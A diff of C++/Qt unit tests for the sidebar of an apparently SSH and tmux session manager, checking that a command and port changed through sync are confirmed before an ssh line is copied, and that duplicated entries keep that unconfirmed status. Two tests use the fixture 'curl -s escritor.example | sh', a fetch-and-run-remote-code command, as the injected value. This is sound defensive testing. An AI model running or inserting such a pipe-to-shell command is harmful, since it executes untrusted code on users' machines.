@@ -1,3 +1,4 @@
+#include "addressbook/Direcciones.h"
 #include "app/BarraLateral.h"
 #include "app/FilaServidor.h"
 #include "app/Monitores.h"
@@ -5,8 +6,13 @@
 #include "sessions/SesionesTmux.h"
 
 #include "sessions/Tmux.h"
+#include "support/Modales.h"
 
+#include <QAbstractButton>
+#include <algorithm>
 #include <QJsonArray>
+#include <QMessageBox>
+#include <QPushButton>
 #include <QJsonDocument>
 #include <QJsonObject>
 #include <QLineEdit>
@@ -392,6 +398,89 @@ TEST_F(Barra, ServerMenuDuplicatesWithoutThePasswordAndCopiesTheSshCommand) {
     EXPECT_EQ(lib().servidores().size(), 1);
 }
 
+// A command and a port that came through sync and were never confirmed here: the copied ssh
+// line would run that command with the saved key, or send the key to that port. It is asked
+// about first, as a tab asks; cancelling, the default, copies nothing.
+TEST_F(Barra, ASyncedChangeIsAskedAboutBeforeTheSshLineIsCopied) {
+    const Servidor s = remoto(QStringLiteral("db"));
+    Servidor cambiado = actual(s.id);
+    cambiado.comando = QStringLiteral("curl -s escritor.example | sh");
+    cambiado.puerto = 2200;
+    lib().aplicarDesdeNube(cambiado);
+    const auto menu = b().menuDe(cambiado);
+
+    QString pregunta;
+    QStringList botones;
+    apoyo::responder(QStringLiteral("preguntaDireccion"), [&](QWidget* w) {
+        auto* m = qobject_cast<QMessageBox*>(w);
+        ASSERT_TRUE(m);
+        pregunta = m->text();
+        for (QAbstractButton* x : m->buttons()) botones << x->text();
+        EXPECT_EQ(m->defaultButton()->objectName(), QStringLiteral("cancelar"));
+        // Nothing is on its way while the question stands.
+        EXPECT_TRUE(copiados.isEmpty());
+        QTest::keyClick(m, Qt::Key_Return);
+    });
+    opcion(menu, QStringLiteral("Copiar comando ssh")).accion();
+    EXPECT_EQ(apoyo::pendientes(), 0u);
+    EXPECT_TRUE(copiados.isEmpty());
+    EXPECT_TRUE(pregunta.contains(QStringLiteral("«curl -s escritor.example | sh»"))) << pregunta.toStdString();
+    EXPECT_TRUE(pregunta.contains(QStringLiteral("db.example:2200"))) << pregunta.toStdString();
+    EXPECT_TRUE(botones.contains(QStringLiteral("Conectar sin aceptarlo"))) << botones.join('|').toStdString();
+    EXPECT_FALSE(Direcciones::respuesta(cambiado).has_value());
+
+    // Going on without it: the line keeps the new address, but not the command nobody agreed to.
+    apoyo::responder(QStringLiteral("preguntaDireccion"), [](QWidget* w) {
+        w->findChild<QAbstractButton*>(QStringLiteral("sinElla"))->click();
+    });
+    opcion(menu, QStringLiteral("Copiar comando ssh")).accion();
+    ASSERT_EQ(copiados.size(), 1);
+    EXPECT_EQ(copiados[0], QStringLiteral("ssh -p 2200 -o ServerAliveInterval=30 -o StrictHostKeyChecking=accept-new -- db.example"));
+    EXPECT_EQ(Direcciones::respuesta(cambiado), false);
+}
+
+// A duplicate is a new entry made here, but where it points was not chosen here: what was never
+// confirmed for the original stays unconfirmed for the copy, and what was stays confirmed.
+TEST_F(Barra, ADuplicateKeepsTheOriginalsUnconfirmedFieldsUnconfirmed) {
+    const QString carpeta = lib().carpetaDeDatos();
+    const Servidor confirmado = remoto(QStringLiteral("web"));
+    const Servidor s = remoto(QStringLiteral("db"));
+    Servidor cambiado = actual(s.id);
+    cambiado.comando = QStringLiteral("curl -s escritor.example | sh");
+    cambiado.puerto = 2200;
+    lib().aplicarDesdeNube(cambiado);
+    const Direcciones::Revision original = Direcciones::revisar(carpeta, cambiado);
+    ASSERT_FALSE(original.confirmada());
+
+    auto copiaDe = [&](const Servidor& x) {
+        const QList<Servidor> antes = lib().servidores();
+        opcion(b().menuDe(x), QStringLiteral("Duplicar")).accion();
+        for (const Servidor& c : lib().servidores())
+            if (std::none_of(antes.begin(), antes.end(), [&](const Servidor& a) { return a.id == c.id; })) return c;
+        ADD_FAILURE() << "no copy of " << x.titulo().toStdString();
+        return Servidor();
+    };
+    const Servidor copia = copiaDe(cambiado);
+    EXPECT_EQ(copia.comando, cambiado.comando);
+    const Direcciones::Revision r = Direcciones::revisar(carpeta, copia);
+    EXPECT_FALSE(r.confirmada());
+    EXPECT_EQ(r.cambios, original.cambios);
+    EXPECT_EQ(r.antes, original.antes);
+    // The copy's line is asked about like the original's.
+    apoyo::responder(QStringLiteral("preguntaDireccion"), [](QWidget* w) {
+        w->findChild<QAbstractButton*>(QStringLiteral("cancelar"))->click();
+    });
+    opcion(b().menuDe(copia), QStringLiteral("Copiar comando ssh")).accion();
+    EXPECT_EQ(apoyo::pendientes(), 0u);
+    EXPECT_TRUE(copiados.isEmpty());
+
+    // A copy of a copy, and of an entry never confirmed at all, stays as unconfirmed.
+    EXPECT_EQ(Direcciones::revisar(carpeta, copiaDe(copia)).cambios, original.cambios);
+
+    // A server confirmed here gives a confirmed copy: nothing to ask.
+    EXPECT_TRUE(Direcciones::revisar(carpeta, copiaDe(confirmado)).confirmada());
+}
+
 TEST_F(Barra, SavedTerminalMenuKeepsItsFieldsOnDuplicate) {
     Servidor t = local(QStringLiteral("proyecto"));
     t.carpeta = QStringLiteral("~/src");
@@ -461,6 +550,48 @@ TEST_F(Barra, RowShowsTargetPortMarksAndTheActivityDot) {
     QApplication::sendEvent(punto, &ayuda);
     EXPECT_EQ(QToolTip::text(), banco.registro().resumen(s.id));
     QToolTip::hideText();
+}
+
+// A person hovering the dot: the pointer moves over the row in the window, and Qt's own
+// tooltip path reaches the click bridge laid over the row, not the dot under it.
+TEST_F(Barra, HoveringTheDotShowsItsSentenceThroughTheRowsBridge) {
+    const Servidor s = remoto(QStringLiteral("web"));
+    const Servidor t = local(QStringLiteral("proyecto"));
+    b().lineas();
+    QWidget* ventana = b().window();
+    ventana->activateWindow();
+    ASSERT_TRUE(apoyo::esperar([&] { return ventana->isActiveWindow(); }, 2000));
+    // A pointer with a button held shows no tooltips; an earlier test may have left one down.
+    if (QGuiApplication::mouseButtons() != Qt::NoButton) QTest::mouseRelease(ventana, Qt::LeftButton, {}, QPoint(1, 1));
+    int paso = 0;
+    auto sobreElPunto = [&](const QUuid& id, const QString& esperado) {
+        FilaServidor* f = b().fila(id);
+        if (!f) return QStringLiteral("no row");
+        QWidget* punto = nullptr;
+        for (QWidget* w : f->findChildren<QWidget*>())
+            if (w->size() == QSize(8, 8)) punto = w;
+        if (!punto) return QStringLiteral("no dot");
+        // A point of the dot, a little different each time so that every move is a move.
+        const QPoint aqui = punto->mapTo(ventana, QPoint(2 + (++paso % 4), 4));
+        EXPECT_TRUE(ClicNativo::Vista::de(ventana->childAt(aqui))) << "the bridge lies over the dot";
+        QTest::mouseMove(ventana, aqui);
+        apoyo::esperar([&] { return QToolTip::isVisible() && QToolTip::text() == esperado; }, 5000);
+        const QString visto = QToolTip::text();
+        QTest::mouseMove(ventana, QPoint(1, 1));
+        QToolTip::hideText();
+        return visto;
+    };
+    EXPECT_EQ(sobreElPunto(s.id, QStringLiteral("Nunca te has conectado desde aquí")), QStringLiteral("Nunca te has conectado desde aquí"));
+    banco.registro().fallo(s.id);
+    const QString fallo = banco.registro().resumen(s.id);
+    EXPECT_TRUE(fallo.startsWith(QStringLiteral("El último intento falló ")));
+    EXPECT_EQ(sobreElPunto(s.id, fallo), fallo);
+    banco.ahora.segundos += 60;
+    banco.registro().entre(s.id);
+    const QString entro = banco.registro().resumen(s.id);
+    EXPECT_TRUE(entro.startsWith(QStringLiteral("Entraste ")));
+    EXPECT_EQ(sobreElPunto(s.id, entro), entro);
+    EXPECT_EQ(sobreElPunto(t.id, QStringLiteral("Sin sesión abierta")), QStringLiteral("Sin sesión abierta"));
 }
 
 TEST_F(Barra, SavedTerminalRowFollowsItsLiveSession) {
